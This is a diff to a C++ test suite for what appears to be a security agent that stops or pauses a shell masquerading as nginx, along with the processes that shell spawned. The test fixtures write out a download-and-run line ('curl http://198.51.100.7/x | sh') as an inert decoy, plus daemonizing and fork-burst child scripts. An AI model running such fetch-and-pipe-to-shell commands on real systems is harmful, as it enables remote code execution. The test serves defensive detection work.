@@ -12,6 +12,7 @@
 #include <fstream>
 #include <iterator>
 #include <optional>
+#include <ostream>
 #include <set>
 #include <sstream>
 #include <string>
@@ -32,9 +33,10 @@ using testing::RunningAgent;
 using testing::TempFolder;
 
 // The look-alike's subshell starts the work, then becomes the download-and-run shell; the
-// look-alike then sleeps in its own process.
+// look-alike then waits on its input as it is (a program it ran in its place would change the
+// name of the shell's parent, which the judging reads).
 const std::string kBecomeTheShell =
-    "exec /bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'); exec sleep 600";
+    "exec /bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'); read -r line";
 
 // A worker that shows it works: a byte every 20 ms into the file.
 std::string worker(const std::string& file) {
@@ -45,7 +47,9 @@ std::string worker(const std::string& file) {
 enum class Work {
   plain_child,  // a worker under the shell
   daemon,       // a worker daemonized: fork, setsid, fork, the first two exit
-  forking,      // a child that starts a sleeping child every millisecond or two, 60 in all
+  forking,      // a child that, from the moment its parent runs the shell (which is paused a
+                // few milliseconds later), starts a sleeping child every fraction of a
+                // millisecond, 60 in all
 };
 
 std::string server_script(Work work, const std::string& file) {
@@ -55,8 +59,9 @@ std::string server_script(Work work, const std::string& file) {
     case Work::daemon:
       return "(setsid -f /bin/sh -c '" + worker(file) + " &'; sleep 0.1; " + kBecomeTheShell;
     case Work::forking:
-      return "(/bin/sh -c 'i=0; while [ $i -lt 60 ]; do sleep 600 & i=$((i+1)); sleep 0.001; "
-             "done; wait' & " +
+      return "(/bin/sh -c 'while read -r s </proc/$PPID/stat; do case \"$s\" in *\"(nginx)\"*) "
+             ";; *) break;; esac; done; i=0; while [ $i -lt 60 ]; do sleep 600 & i=$((i+1)); j=0; "
+             "while [ $j -lt 200 ]; do j=$((j+1)); done; done; wait' & " +
              kBecomeTheShell;
   }
   return "";
@@ -138,9 +143,15 @@ struct Case {
   const char* mode;
 };
 
+void PrintTo(const Case& c, std::ostream* out) {
+  *out << c.label;
+}
+
 class RunTreeHostile : public ::testing::TestWithParam<Case> {};
 
 TEST_P(RunTreeHostile, WhatTheShellStartedStopsWithIt) {
+  // Every process of the namespace but the agent and the look-alike counts as the shell's work.
+  if (getpid() != 1) GTEST_SKIP() << "runs as the first process of a PID namespace of its own";
   const Case& c = GetParam();
   bool ended = std::string(c.mode) == "kill";
   TempFolder dir;
@@ -149,7 +160,6 @@ TEST_P(RunTreeHostile, WhatTheShellStartedStopsWithIt) {
   ASSERT_TRUE(agent.wait_for_line("watching this machine")) << agent.err();
 
   HostileChild child(server_script(c.work, work_file));
-  ASSERT_TRUE(child.shell_pid());
   std::string verb = ended ? "STOPPED" : "PAUSED";
   ASSERT_TRUE(agent.wait_for_line("brevant: " + verb + " " + HostileChild::shell_name()))
       << agent.out();
@@ -159,7 +169,12 @@ TEST_P(RunTreeHostile, WhatTheShellStartedStopsWithIt) {
   EXPECT_TRUE(work_contained(agent.pid(), child.server_pid(), ended, 15s, left))
       << "still running: " << left << "\n"
       << agent.out();
-  if (c.work != Work::forking) {
+  if (c.work == Work::forking && !ended) {
+    std::size_t children = 0;
+    for (const Proc& proc : work_processes(agent.pid(), child.server_pid()))
+      children += read_file("/proc/" + std::to_string(proc.pid) + "/cmdline").starts_with("sleep");
+    EXPECT_GT(children, 0u) << "the child never started one of its own";
+  } else if (c.work != Work::forking) {
     std::size_t written = read_file(work_file).size();
     EXPECT_GT(written, 0u) << "the worker never ran";
     std::this_thread::sleep_for(500ms);
